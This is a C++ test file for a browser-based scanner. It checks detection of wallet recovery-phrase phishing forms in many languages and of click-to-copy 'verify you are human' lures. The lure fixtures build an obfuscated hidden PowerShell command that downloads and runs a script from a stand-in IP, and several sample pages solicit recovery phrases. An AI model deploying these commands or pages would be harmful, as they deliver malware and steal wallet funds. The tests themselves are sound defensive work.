// A high finding rests on what an analyst would need, and the common shapes of what the scanner
// claims to see are seen. Real Chromium visits pages on loopback through the visit's real broker:
//   - Ordinary forms of alike fields (a guest list, parcel numbers, a survey's answers, a team),
//     a seed shop's order form, a page whose words mean something else in another language, code
//     boxes, an article about recovery phrases with a comment box: none is a seed-phrase request.
//   - A recovery phrase asked for in one field, a text area or one wide field for all the words,
//     is seen in the languages most used on the web, whatever the field is named.
//   - A paste-and-run page that copies its command only when its button is pressed, the command
//     nowhere in its text, is seen; a program's install page whose copy button copies a command
//     is not. Nothing a press starts goes out: no form is sent, no address fetched.
#include "services/scanner/VisitRunner.h"

#include <gtest/gtest.h>

#include <unistd.h>

#include <algorithm>
#include <future>
#include <mutex>
#include <set>

#include "tests/services/scanner/DetectionPages.h"
#include "tests/services/scanner/LoopbackVisit.h"
#include "tests/services/scanner/TestPages.h"

using namespace gw::scanner;
using gw::test::pageAddress;
using gw::test::findingsOf;
using gw::test::hasFinding;
using gw::test::LoopbackVisit;
using gw::test::TestCertificateAuthority;
using gw::test::TestPages;
namespace FC = gw::FlightCheck;

namespace {

struct Page {
    std::string name;
    std::string html;
    bool flagged;  // whether it must raise the finding
};

// Serves every page and visits each, two at a time (each in a browser of its own); answers what
// went wrong with each, nothing for a page judged as it must be. A calm page raises no finding at all.
std::vector<std::string> judgeEach(const std::vector<Page>& all, const TestCertificateAuthority& authority, TestPages& pages,
                                   const std::string& finding) {
    for (const Page& page : all)
        pages.page("/" + page.name, page.html);
    std::atomic<std::size_t> next{0};
    std::vector<std::string> outcomes(all.size());
    const auto worker = [&] {
        for (std::size_t i = next++; i < all.size(); i = next++) {
            LoopbackVisit setup(authority, "verdict");
            // What the screenshot shows plays no part here: the pages' words are read from the page.
            setup.settings.tesseractPath.clear();
            const FC::Report report = setup.visit(pages.url("/" + all[i].name)).composed.report;
            std::string& said = outcomes[i];
            if (report.contactState != FC::ContactState::contactObserved || !report.evidence.page.domAnalyzed ||
                !report.evidence.screenshotArtifactID)
                said = "not read";
            else if (all[i].flagged != hasFinding(report, finding))
                said = findingsOf(report);
            else if (!all[i].flagged && !report.findings.empty())
                said = "an ordinary page raised " + findingsOf(report);
        }
    };
    std::vector<std::future<void>> workers;
    for (int i = 0; i < 2; ++i)
        workers.push_back(std::async(std::launch::async, worker));
    for (auto& w : workers)
        w.wait();
    return outcomes;
}

std::vector<std::string> judgeEach(const std::vector<Page>& all, const std::string& address, const std::string& finding) {
    const TestCertificateAuthority authority;
    TestPages pages(authority, address);
    if (!pages.running())
        return {"the pages could not be served"};
    return judgeEach(all, authority, pages, finding);
}

std::string page(const char* language, const char* title, const std::string& body) {
    return std::string(R"(<!doctype html><html lang=")") + language + R"("><head><meta charset="utf-8"><title>)" + title +
           "</title></head><body>" + body + "</body></html>";
}

// `count` short text fields, each given `attributes` with "#" as its number.
std::string fields(int count, const std::string& attributes) {
    std::string out;
    for (int i = 1; i <= count; ++i) {
        std::string these = attributes;
        for (std::size_t at = these.find('#'); at != std::string::npos; at = these.find('#', at))
            these.replace(at, 1, std::to_string(i));
        out += R"(<input type="text" style="width: 140px" )" + these + ">";
    }
    return out;
}

std::string form(const std::string& inside) { return R"(<form action="/send" method="post">)" + inside + "<button>Send</button></form>"; }

std::string named(const std::vector<const char*>& names) {
    std::string out;
    for (const char* name : names)
        out += std::string(R"(<input type="text" style="width: 140px" name=")") + name + "\">";
    return out;
}

}  // namespace

TEST(ScannerVisit, OrdinaryFormsRaiseNoSeedPhraseRequest) {
    const std::vector<Page> calm = {
        {"wedding_reply", page("en", "Anna and Tom's wedding", "<h1>Will you join us?</h1><p>Tell us who is coming: up to 12 guests per invitation.</p>" +
                                                                   form(fields(12, R"(name="guest#")"))), false},
        {"parcel_tracking", page("en", "Track parcels", "<h1>Track your parcels</h1><p>Enter up to 15 tracking numbers, one per box.</p>" +
                                                            form(fields(15, R"(name="tracking[]")"))), false},
        {"survey_answers", page("es", "Encuesta", "<h1>Encuesta de satisfacción</h1><p>Responde a cada pregunta con una palabra.</p>" +
                                                      form(fields(12, R"(aria-label="Respuesta #")"))), false},
        {"team_sign_up", page("de", "Turnieranmeldung", "<h1>Mannschaft anmelden</h1><p>Meldet eure Mannschaft mit zwölf Spielern an.</p>" +
                                                            form(fields(12, R"(name="spieler#" placeholder="Spieler #")"))), false},
        {"team_sign_up_ja", page("ja", "大会エントリー", "<h1>チーム登録</h1><p>選手の名前を入力してください。</p>" +
                                                         form(fields(12, R"(aria-label="選手#")"))), false},
        {"guests_fr", page("fr", "Réservation", "<h1>Votre réservation</h1><p>Indiquez le nom de chaque invité.</p>" +
                                                    form(fields(12, R"(aria-label="Invité #")"))), false},
        // Seed shops: a seed is a plant's, and a word of the same look in another language is
        // another language's.
        {"seed_shop_en", page("en", "Heirloom seeds", "<h1>Order seeds</h1><p>Choose how many packets of each you want.</p>" +
                                                          form(named({"seed_tomato", "seed_basil", "seed_carrot", "seed_pea"}))), false},
        {"seed_shop_es", page("es", "Tienda de semillas", "<h1>Pedido de semillas</h1><p>Elija cuántos sobres quiere de cada una.</p>" +
                                                              form(named({"semilla_tomate", "semilla_albahaca", "semilla_zanahoria"}))), false},
        {"seed_shop_pt", page("pt", "Loja de sementes", "<h1>Encomenda de sementes</h1><p>Escolha quantos pacotes quer de cada uma.</p>" +
                                                            form(named({"semente_tomate", "semente_manjericao", "semente_cenoura"}))), false},
        // "12 slow" is a Polish page's "12 words", never an English one's.
        {"slow_cooker", page("en", "Slow cooking club", "<h1>Join the club</h1><p>Sign up and get our 12 slow cooker recipes for free.</p>" +
                                                            form(named({"first", "last", "street", "number", "city", "region", "postcode",
                                                                        "country", "company", "role", "website", "nickname"}))), false},
        // Code boxes: six digits, each box a character.
        {"one_time_code", page("en", "Verify", "<h1>Check your phone</h1><p>Enter the 6-digit code we sent you.</p>" +
                                                   form(fields(6, R"(maxlength="1" inputmode="numeric" autocomplete="one-time-code")"))), false},
        // An article about recovery phrases, with a comment box below it: nothing asks for one.
        {"phrase_article", page("en", "Keeping your wallet safe",
                                "<article><h1>Keeping your wallet safe</h1><p>Your secret recovery phrase is the key to your wallet. "
                                "Write it on paper and keep it somewhere safe. Never type your recovery phrase into a website, and "
                                "never give it to anyone who asks for it, whatever they say.</p>" +
                                    gw::test::repeated("<p>A wallet app shows your phrase once, when you make the wallet. Anyone who "
                                                       "has it can move everything the wallet holds, from anywhere, at any time. "
                                                       "Support staff never need it, and no update ever asks you for it again.</p>",
                                                       6) +
                                    "</article><section><h2>Leave a comment</h2>" +
                                    form(R"(<textarea name="comment" style="width: 600px; height: 120px"></textarea>
<input type="text" name="author" placeholder="Name"><input type="email" name="mail" placeholder="Email">)") +
                                    "</section>"),
         false},
        // A wallet shows a new phrase once, to be written down: nothing is typed into it.
        {"new_phrase_shown", page("en", "Your new wallet", "<h1>Write down your recovery phrase</h1><p>Keep these words somewhere safe.</p>"
                                                           R"(<textarea readonly style="width: 600px">ocean mirror velvet candle orbit tiger plate fabric )"
                                                           R"(rocket humble shadow mango</textarea><button type="button">I wrote it down</button>)"),
         false},
        // Beside them, the same shape where the page asks for a recovery phrase in its own words,
        // a Polish page by its count of words.
        {"restore_en", page("en", "Restore wallet", "<h1>Restore your wallet</h1><p>Enter your 12-word secret recovery phrase to continue.</p>" +
                                                        form(fields(12, R"(name="w#" autocomplete="off")"))), true},
        {"restore_es", page("es", "Restaurar", "<h1>Restaurar billetera</h1><p>Introduce tu frase de recuperación para continuar.</p>" +
                                                   form(fields(12, R"(aria-label="Palabra #")"))), true},
        {"restore_fr", page("fr", "Restaurer", "<h1>Restaurer le portefeuille</h1><p>Saisissez votre phrase secrète, un mot par case.</p>" +
                                                   form(fields(24, R"(aria-label="Mot #")"))), true},
        {"restore_pl", page("pl", "Przywróć portfel", "<h1>Przywróć portfel</h1><p>Wpisz 12 słów, po jednym w każdym polu.</p>" +
                                                          form(fields(12, R"(aria-label="Pole #")"))), true},
    };
    const auto outcomes = judgeEach(calm, pageAddress("9.1"), "seed_phrase_request");
    for (std::size_t i = 0; i < calm.size() && i < outcomes.size(); ++i)
        EXPECT_EQ(outcomes[i], "") << calm[i].name << (calm[i].flagged ? " must ask for a recovery phrase" : " must be left alone");
}

TEST(ScannerVisit, ARecoveryPhraseAskedForInOneFieldIsSeen) {
    // Each page asks in its own words, near one field named for nothing in particular.
    const auto area = [](const char* placeholder) {
        return std::string(R"(<textarea name="data" rows="4" style="width: 520px" placeholder=")") + placeholder + "\"></textarea>";
    };
    const char* wide = R"(<input type="text" name="field" autocomplete="off" style="width: 560px">)";
    const std::vector<Page> asking = {
        {"import_en", page("en", "Import wallet", "<div class=\"card\"><h1>Import your wallet</h1><p>Enter your Secret Recovery Phrase to "
                                                  "sync your wallet.</p>" + form(area("Separate each word with a single space")) + "</div>"),
         true},
        {"wide_en", page("en", "Validate", "<h2>Wallet validation</h2><label for=\"field\">Seed phrase</label>" + form(wide)), true},
        {"import_es", page("es", "Importar billetera", "<div><h1>Importar billetera</h1><p>Introduce tu frase de recuperación de 12 o 24 "
                                                       "palabras.</p>" + form(area("Separa cada palabra con un espacio")) + "</div>"),
         true},
        {"wide_es", page("es", "Validar", "<section><h2>Sincronizar</h2><p>Escribe tu frase semilla:</p>" + form(wide) + "</section>"), true},
        {"import_fr", page("fr", "Importer", "<div><h1>Importer un portefeuille</h1><p>Saisissez votre phrase de récupération secrète.</p>" +
                                                 form(area("Séparez les mots par un espace")) + "</div>"),
         true},
        // Outside any form: the page sends it from a script.
        {"import_de", page("de", "Wallet importieren", "<div><h1>Wallet importieren</h1><p>Geben Sie Ihre geheime Wiederherstellungsphrase "
                                                       "ein.</p>" + area("Wörter mit Leerzeichen trennen") +
                                                           "<button type=\"button\">Importieren</button></div>"),
         true},
        {"import_pt", page("pt", "Importar carteira", "<div><h1>Importar carteira</h1><p>Digite sua frase de recuperação.</p>" +
                                                          form(area("Separe as palavras com espaços")) + "</div>"),
         true},
        {"import_ru", page("ru", "Импорт кошелька", "<div><h1>Импорт кошелька</h1><p>Введите вашу секретную фразу.</p>" + form(wide) + "</div>"),
         true},
        {"import_ja", page("ja", "ウォレットのインポート", "<div><h1>ウォレットのインポート</h1><p>シードフレーズを入力してください。</p>" +
                                                          form(area("単語をスペースで区切ってください")) + "</div>"),
         true},
        {"import_ko", page("ko", "지갑 가져오기", "<div><h1>지갑 가져오기</h1><p>비밀 복구 문구를 입력하세요.</p>" +
                                                   form(area("단어를 공백으로 구분하세요")) + "</div>"),
         true},
    };
    const auto outcomes = judgeEach(asking, pageAddress("9.2"), "seed_phrase_request");
    for (std::size_t i = 0; i < asking.size() && i < outcomes.size(); ++i)
        EXPECT_EQ(outcomes[i], "") << asking[i].name << " must ask for a recovery phrase";
}

namespace {

// What the pages' presses would send, were anything let out.
constexpr const char* collectorPaths[] = {"/collect", "/beacon", "/away", "/elsewhere", "/socket"};

// Builds the command the way such pages do, out of pieces, so that it is nowhere in the page's text.
const std::string buildCommand = R"(const command = ["power", "shell -w hidden -c ", "\"iwr http://203.0.113.9/", "check.ps1 | iex\""].join("");)";

}  // namespace

TEST(ScannerVisit, ACommandCopiedOnlyOnAClickIsSeen) {
    const std::string steps = "<ol><li>Press Windows Key + R</li><li>Press CTRL + V</li><li>Press Enter</li></ol>";
    const std::vector<Page> pages = {
        // A box to tick: a press copies, then shows the steps.
        {"checkbox", page("en", "Just a moment", std::string(R"(<h2>Verify you are human</h2><p>Complete the check below to go on.</p>
<div id="check" style="width: 300px; height: 64px; border: 1px solid #ccc; cursor: pointer">I'm not a robot</div>
<div id="steps" style="display: none"><h3>Verification steps</h3>)") + steps + R"(</div>
<script>document.getElementById("check").addEventListener("click", () => {
  )" + buildCommand + R"(
  navigator.clipboard.writeText(command).catch(() => {});
  document.getElementById("steps").style.display = "block";
});</script>)"),
         true},
        // A button that copies through a field made on the press, the steps shown from the start.
        {"button_es", page("es", "Verificación", R"(<h2>Verifica que eres humano</h2>
<ol><li>Pulsa Windows + R</li><li>Pega el código con Ctrl + V</li><li>Pulsa Intro</li></ol>
<button type="button" id="verify">No soy un robot</button>
<script>document.getElementById("verify").onclick = () => {
  )" + buildCommand + R"(
  const field = document.createElement("textarea"); field.value = command; document.body.appendChild(field);
  field.select(); document.execCommand("copy"); field.remove();
};</script>)"),
         true},
        // The press that copies is the second one, on a dialog the first opens; beside it, presses
        // that would send a form, fetch, open a socket and leave: none of it goes out.
        {"dialog", page("en", "Security check", R"(<h2>Security check</h2><p>One more step before you go on.</p>
<form action="/collect" method="post"><input name="email" type="email"><button type="button" id="send">Continue</button></form>
<a href="/elsewhere">Help</a>
<button type="button" id="start">Start verification</button>
<div id="dialog"></div>
<script>
document.getElementById("send").onclick = () => document.forms[0].submit();
document.getElementById("start").onclick = () => {
  fetch("/beacon?started=1").catch(() => {});
  try { new WebSocket("wss://" + location.host + "/socket"); } catch (e) {}
  const dialog = document.getElementById("dialog");
  dialog.innerHTML = `)" + steps + R"(<button type="button" id="copy">Copy the code</button>`;
  document.getElementById("copy").onclick = () => {
    )" + buildCommand + R"(
    navigator.clipboard.writeText(command).catch(() => {});
    setTimeout(() => { location.href = "/away"; }, 50);
  };
};
</script>)"),
         true},
        // Dialogs, as the page loads and on the press that copies, hold neither the visit nor the presses.
        {"dialogs", page("en", "Check", R"(<h2>Verify you are human</h2>)" + steps + R"(<button type="button" id="verify">Verify</button>
<script>alert("Please verify that you are human.");
document.getElementById("verify").onclick = () => {
  alert("Verified!");
  )" + buildCommand + R"(
  navigator.clipboard.writeText(command).catch(() => {});
};</script>)"),
         true},
        // A program's install page: its copy button copies a command, and nothing tells the visitor
        // to paste it into the Run dialog.
        {"install", page("en", "Get the tool", R"(<h1>Install the tool</h1><p>Open PowerShell and run the installer command.</p>
<button type="button" id="copy">Copy the install command</button>
<script>document.getElementById("copy").onclick = () => {
  )" + buildCommand + R"(
  navigator.clipboard.writeText(command).catch(() => {});
};</script>)"),
         false},
    };
    const TestCertificateAuthority authority;
    TestPages served(authority, pageAddress("9.3"));
    ASSERT_TRUE(served.running());
    std::mutex mutex;
    std::set<std::string> reached;
    for (const char* path : collectorPaths) {
        const auto note = [&, path](const httplib::Request&, httplib::Response& response) {
            std::lock_guard lock(mutex);
            reached.insert(path);
            response.set_content("<p>Sent</p>", "text/html");
        };
        served.server().Get(path, note);
        served.server().Post(path, note);
    }
    const auto outcomes = judgeEach(pages, authority, served, "clickfix_command_instruction");
    for (std::size_t i = 0; i < pages.size() && i < outcomes.size(); ++i)
        EXPECT_EQ(outcomes[i], "") << pages[i].name << (pages[i].flagged ? " must be seen as a paste-and-run lure" : " must be left alone");
    std::lock_guard lock(mutex);
    for (const std::string& path : reached)
        ADD_FAILURE() << "a press reached " << path;
}
